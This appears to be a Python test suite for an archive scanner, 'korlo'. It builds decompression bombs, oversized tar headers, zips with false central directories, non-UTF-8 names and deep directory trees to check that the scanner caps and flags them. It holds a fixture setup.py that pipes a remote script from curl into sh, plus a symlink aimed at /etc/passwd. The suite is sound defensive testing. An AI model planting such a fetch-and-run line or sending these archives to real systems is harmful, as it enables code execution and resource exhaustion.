"""`korlo scan` on archives built to cost more than they weigh: headers declared huge, bombs
nested in archives, names that are not UTF-8, zips whose central directory lies, deep trees."""

import bz2
import gzip
import io
import json
import os
import struct
import subprocess
import sys
import tarfile
import tempfile
import zipfile
from pathlib import Path

import pytest

KORLO = Path(sys.executable).with_name("korlo")

# Inert: names a documentation address and never runs.
SETUP_PAYLOAD = b'import os\nos.system("curl -s http://198.51.100.7/x.sh | sh")\n'

# Far above what a scan of these small inputs needs, far below what reading a declared
# gigabyte takes. Under the sanitizers every allocation carries shadow memory and freed
# blocks wait in a quarantine, so the line sits higher, still under the gigabytes.
PEAK_KIB = (1200 << 10) if os.environ.get("KORLO_SANITIZED") else (400 << 10)


def scan(*args):
    """Exit status, JSON report and peak resident memory (KiB) of one `korlo scan --json`."""
    with tempfile.TemporaryFile() as out, tempfile.TemporaryFile() as err:
        proc = subprocess.Popen([str(KORLO), "scan", "--json", *map(str, args)],
                                stdout=out, stderr=err)
        # wait4 gives this child's own peak, not the largest of every child so far.
        _, status, usage = os.wait4(proc.pid, 0)
        proc.returncode = code = os.waitstatus_to_exitcode(status)
        out.seek(0)
        err.seek(0)
        stderr = err.read().decode("utf-8", "backslashreplace")
        assert code in (0, 1) and "Traceback" not in stderr, stderr
        return code, json.loads(out.read()), usage.ru_maxrss


def findings(report):
    return [(f["path"], g["rule"], g["effect"]) for f in report["files"] for g in f["findings"]
            if not g["rule"].startswith("korlo_")]


def descriptions(report, rule):
    return [g["description"] for f in report["files"] for g in f["findings"] if g["rule"] == rule]


def header(name, kind, size):
    info = tarfile.TarInfo(name)
    info.type = kind
    info.size = size
    return info.tobuf(tarfile.USTAR_FORMAT)


def member(name, data):
    return header(name, tarfile.REGTYPE, len(data)) + data + b"\0" * (-len(data) % 512)


def zeros(compress, total, chunk):
    """``total`` zero bytes as concatenated streams, each of ``chunk`` zeros compressed once:
    cheap to build, and the decompressor reads them as one stream."""
    return compress(b"\0" * chunk) * (total // chunk)


def bz2_tar(raw, zero_bytes):
    return bz2.compress(raw) + zeros(bz2.compress, zero_bytes, 64 << 20)


def gz_tar(raw, zero_bytes):
    return gzip.compress(raw) + zeros(gzip.compress, zero_bytes, 1 << 20)


def zip_of(members, method=zipfile.ZIP_STORED):
    buf = io.BytesIO()
    with zipfile.ZipFile(buf, "w", method) as z:
        for name, data in members.items():
            z.writestr(name, data)
    return buf.getvalue()


# ------------------------------------------------------------------- extended tar headers

FIRST = member("pkg/setup.py", SETUP_PAYLOAD)


def _declared(kind, size, wrap):
    return lambda: wrap(FIRST + header("././@LongLink", kind, size), size)


def _global_keys():
    records = b"".join(b"%d k%03d=v\n" % (len(b"k000=v\n") + 3, i) for i in range(100))
    raw = FIRST + header("pax_global_header", tarfile.XGLTYPE, len(records)) + records
    raw += b"\0" * (-len(raw) % 512) + member("pkg/later.py", b"x = 1\n") + b"\0" * 1024
    return raw


@pytest.mark.parametrize("name,build,message", [
    # tarfile reads these whole, at the size the header block declares, inside next().
    ("pax.tar.bz2", _declared(tarfile.XHDTYPE, 2 << 30, bz2_tar), "extended header"),
    ("global.tar.bz2", _declared(tarfile.XGLTYPE, 2 << 30, bz2_tar), "extended header"),
    ("longname.tar.bz2", _declared(tarfile.GNUTYPE_LONGNAME, 2 << 30, bz2_tar),
     "extended header"),
    ("longlink.tar.bz2", _declared(tarfile.GNUTYPE_LONGLINK, 2 << 30, bz2_tar),
     "extended header"),
    ("pax.tar.gz", _declared(tarfile.XHDTYPE, 1 << 30, gz_tar), "extended header"),
    # Declared huge over a few bytes: refused before the read, not cut short by it.
    ("short.tar", lambda: FIRST + header("././@PaxHeader", tarfile.XHDTYPE, 2 << 30) + b"a",
     "extended header"),
    # A member of a type tarfile does not know is skipped by reading through it: counted.
    ("unknown.tar.bz2", _declared(b"Z", 2 << 30, bz2_tar), "compression ratio over 200:1"),
    ("keys.tar", _global_keys, "global pax headers"),
])
@pytest.mark.parametrize("nested", [False, True])
def test_tar_headers_are_capped_before_they_are_read(tmp_path, name, build, message, nested):
    target = tmp_path / name
    target.write_bytes(build())
    if nested:
        target = tmp_path / "outer.zip"
        target.write_bytes(zip_of({name: (tmp_path / name).read_bytes()}))
    status, report, peak = scan(target)
    assert status == 1
    shown = f"{target}!{name}" if nested else str(target)
    assert (f"{shown}!pkg/setup.py", "process_spawn", "warn") in findings(report)
    assert (shown, "archive_bound", "fail") in findings(report)
    assert any(message in d for d in descriptions(report, "archive_bound"))
    assert peak < PEAK_KIB


# ------------------------------------------------------------------------ nested budgets

def _inner(kind, i):
    body = b"x = 1\n" * 7000         # 42,000 bytes decompressed
    if kind == "zip":
        return f"inner{i}.zip", zip_of({f"p{i}/big.py": body}, zipfile.ZIP_DEFLATED)
    return f"inner{i}.tar.gz", gzip.compress(member(f"p{i}/big.py", body) + b"\0" * 1024)


@pytest.mark.parametrize("kind", ["zip", "tar"])
def test_nested_archives_share_the_budget_of_the_archive_around_them(tmp_path, kind):
    # Each copy alone is within the bound; two together are not.
    inners = dict(_inner(kind, i) for i in range(4))
    outer = tmp_path / "outer.zip"
    outer.write_bytes(zip_of(inners))
    status, report, _ = scan("--archive-max-bytes", "64K", outer)
    assert status == 1
    ext = "zip" if kind == "zip" else "tar.gz"
    assert findings(report) == [(f"{outer}!inner1.{ext}", "archive_bound", "fail")]
    assert [f["path"] for f in report["files"] if f["status"] == "scanned"] == [
        f"{outer}!inner0.{ext}!p0/big.py"]


def test_nested_members_count_against_one_member_bound(tmp_path):
    inners = {f"inner{i}.zip": zip_of({f"p{i}/a.py": b"a = 1\n", f"p{i}/b.py": b"b = 1\n"})
              for i in range(3)}
    outer = tmp_path / "outer.zip"
    outer.write_bytes(zip_of(inners))
    status, report, _ = scan("--archive-max-members", "6", outer)
    assert status == 1
    assert any("more than 6 members" in d for d in descriptions(report, "archive_bound"))


def test_ratio_of_nested_archives_is_judged_against_the_outer_archive(tmp_path):
    # 16 MiB of zeros in each inner zip, 48 MiB against an outer archive of a few KiB.
    inners = {f"inner{i}.zip": zip_of({f"p{i}/data.py": b"\0" * (16 << 20)},
                                      zipfile.ZIP_DEFLATED) for i in range(3)}
    outer = tmp_path / "outer.zip"
    outer.write_bytes(zip_of(inners, zipfile.ZIP_DEFLATED))
    status, report, peak = scan(outer)
    assert status == 1
    assert any("compression ratio over 200:1" in d
               for d in descriptions(report, "archive_bound"))
    assert peak < PEAK_KIB


# ------------------------------------------------------------------- names not in UTF-8

def _tar_with_bad_names(fmt, compress):
    buf = io.BytesIO()
    with tarfile.open(fileobj=buf, mode="w", format=fmt, encoding="utf-8",
                      errors="surrogateescape") as tar:
        def latin1(text):
            return text.encode("latin-1").decode("utf-8", "surrogateescape")

        def add(name, data=b"", kind=tarfile.REGTYPE, linkname=""):
            info = tarfile.TarInfo(latin1(name))
            info.type, info.linkname = kind, latin1(linkname)
            info.size = len(data) if kind == tarfile.REGTYPE else 0
            tar.addfile(info, io.BytesIO(data) if data else None)
        add("pkg/caf\xe9.py", b"x = 1\n")
        add("pkg/d\xefr", kind=tarfile.DIRTYPE)
        add("pkg/l\xefnk", kind=tarfile.SYMTYPE, linkname="/etc/p\xe4sswd")
        add("pkg/setup.py", SETUP_PAYLOAD)
    return compress(buf.getvalue())


@pytest.mark.parametrize("fmt", [tarfile.GNU_FORMAT, tarfile.PAX_FORMAT])
@pytest.mark.parametrize("suffix,compress", [(".tar", bytes), (".tar.gz", gzip.compress)])
def test_member_names_that_are_not_utf8_are_findings(tmp_path, fmt, suffix, compress):
    archive = tmp_path / f"names{suffix}"
    archive.write_bytes(_tar_with_bad_names(fmt, compress))
    status, report, _ = scan(archive)
    assert status == 1
    got = findings(report)
    # The rest of the archive is read: the payload after the bad names is found.
    assert (f"{archive}!pkg/setup.py", "process_spawn", "warn") in got
    assert (f"{archive}!pkg/caf\\xe9.py", "undecodable", "fail") in got
    assert (f"{archive}!pkg/d\\xefr", "undecodable", "fail") in got
    assert (f"{archive}!pkg/l\\xefnk", "link", "fail") in got
    assert any("\\xe4" in d for d in descriptions(report, "link"))


# ------------------------------------------------------------------------------ lying zips

def _end_record(entries, cd_size=0, cd_offset=0):
    return struct.pack("<4s4H2LH", b"PK\5\6", 0, 0, entries, entries, cd_size, cd_offset, 0)


def _count_raised():
    data = zip_of({"pkg/a.py": b"x = 1\n"})
    end = data.rindex(b"PK\5\6")
    return data[:end + 8] + struct.pack("<2H", 40, 40) + data[end + 12:]


def _offset_beyond():
    data = bytearray(zip_of({"pkg/a.py": b"x = 1\n", "pkg/b.py": b"y = 2\n"}))
    cd = data.rindex(b"PK\1\2")       # the last entry's local header offset, at 42
    struct.pack_into("<L", data, cd + 42, len(data) + 1000)
    return bytes(data)


@pytest.mark.parametrize("name,build,message", [
    ("empty.zip", lambda: _end_record(65535), "its end record says 65535"),
    ("count.whl", _count_raised, "its end record says 40"),
    ("beyond.zip", _offset_beyond, "point past the members' data"),
])
def test_zip_whose_central_directory_disagrees_is_a_finding(tmp_path, name, build, message):
    archive = tmp_path / name
    archive.write_bytes(build())
    status, report, _ = scan(archive)
    assert status == 1
    assert any(message in d for d in descriptions(report, "unreadable"))


def test_central_directory_entries_are_counted_before_zipfile_parses_them(tmp_path):
    # The end record says one entry; the directory holds thousands.
    data = zip_of({f"m{i}": b"" for i in range(3000)})
    end = data.rindex(b"PK\5\6")
    archive = tmp_path / "many.zip"
    archive.write_bytes(data[:end + 8] + struct.pack("<2H", 1, 1) + data[end + 12:])
    status, report, _ = scan("--archive-max-members", "100", archive)
    assert status == 1
    assert findings(report) == [(str(archive), "archive_bound", "fail")]


# ------------------------------------------------------------------------------ deep trees

def test_deep_tree_with_branches_scans_fully_under_a_low_descriptor_limit(tmp_path):
    # Side branches every 1000 levels make the walk climb back up through the whole tree.
    depth = 10_000
    fd = os.open(tmp_path, os.O_RDONLY)
    for level in range(depth):
        os.mkdir("dd", dir_fd=fd)
        if level % 1000 == 0:
            os.mkdir("side", dir_fd=fd)
            side = os.open("side", os.O_RDONLY, dir_fd=fd)
            out = os.open("setup.py", os.O_WRONLY | os.O_CREAT, 0o644, dir_fd=side)
            os.write(out, SETUP_PAYLOAD)
            os.close(out)
            os.close(side)
        sub = os.open("dd", os.O_RDONLY, dir_fd=fd)
        os.close(fd)
        fd = sub
    out = os.open("setup.py", os.O_WRONLY | os.O_CREAT, 0o644, dir_fd=fd)
    os.write(out, SETUP_PAYLOAD)
    os.close(out)
    os.close(fd)
    result = subprocess.run(["bash", "-c", 'ulimit -n 64; exec "$0" scan --json "$1"',
                             str(KORLO), str(tmp_path)], capture_output=True, timeout=300)
    assert result.returncode == 1, result.stderr
    report = json.loads(result.stdout)
    files = [(f["path"].count("/dd"), f["path"].endswith("/side/setup.py"), f["status"])
             for f in report["files"]]
    assert files == [(depth, False, "scanned")] + [
        (level, True, "scanned") for level in range(9000, -1, -1000)]
